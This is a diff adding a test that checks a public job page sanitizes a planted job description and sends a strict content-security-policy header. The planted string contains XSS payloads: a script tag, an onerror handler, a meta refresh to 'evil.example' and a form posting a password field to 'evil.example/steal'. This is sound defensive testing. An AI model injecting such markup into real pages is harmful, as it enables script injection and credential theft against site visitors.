@@ -390,6 +390,25 @@ describe('the public job page', () => {
   });
 });
 
+describe('the public job page under a planted description', () => {
+  test('shows the formatting and links, runs nothing, refreshes to nowhere and posts no form', async () => {
+    const planted =
+      '<p>Duties <b>here</b> <a href="https://example.com/more">More</a></p>' +
+      '<script>alert(1)</script><img src=x onerror="alert(1)"><meta http-equiv="refresh" content="0;url=https://evil.example/">' +
+      '<form action="https://evil.example/steal"><input name="pwd"></form><iframe srcdoc="<b>x</b>"></iframe>';
+    const db = sb.app.sandbox.dbs.US;
+    const { id } = db.prepare('SELECT id FROM jobs WHERE is_open = 1 ORDER BY id LIMIT 1').get() as {
+      id: number;
+    };
+    db.prepare('UPDATE jobs SET description_html = ? WHERE id = ?').run(planted, id);
+    const res = await fetch(`${sb.origin}/candidates/myjobs/openjob_outside.jsp?a=tovrin-us-7Q2XK9&id=${id}`);
+    const html = await res.text();
+    assert.ok(html.includes('<p>Duties <b>here</b> <a href="https://example.com/more">More</a></p>'), html);
+    assert.doesNotMatch(html, /<script|onerror|http-equiv="refresh"|<form|<input|<iframe|evil\.example/);
+    assert.match(res.headers.get('content-security-policy') ?? '', /default-src 'none'.*form-action 'none'/);
+  });
+});
+
 describe('storing a design form from its page', () => {
   test("needs every required answer and a live token of the document's candidate", async () => {
     const contact = doc('CONTACT_DETAILS');
